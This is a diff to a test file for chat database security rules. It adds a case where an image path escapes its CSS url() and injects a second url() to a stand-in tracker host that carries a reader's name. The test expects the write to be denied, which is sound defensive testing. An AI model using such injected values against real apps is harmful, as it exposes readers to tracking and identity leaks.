@@ -60,6 +60,12 @@ describe('rules', () => {
     ['a group picture from elsewhere', 'chat/channelsWritable/member-1/g', { imageUrl: outside }, 'permission_denied'],
     ['a group picture from elsewhere, by its field', 'chat/channelsWritable/member-1/g/imageUrl', outside, 'permission_denied'],
     ['a group picture from the storage', 'chat/channelsWritable/member-1/g', { name: 'Run', imageUrl: '/chat/storage/member-1/b.png' }, 'ok'],
+    [
+      'a message picture on the storage that closes its style',
+      'chat/messagesWritable/member-1/g/k',
+      { message: '', image: '/chat/storage/g/a.gif"), url("https://tracker.example/x.gif?reader=dana' },
+      'permission_denied',
+    ],
   ])('%s: writing it is %s', async (_what, path, value, expected) => {
     const { connect } = await world();
     const db = await connect('member-1');
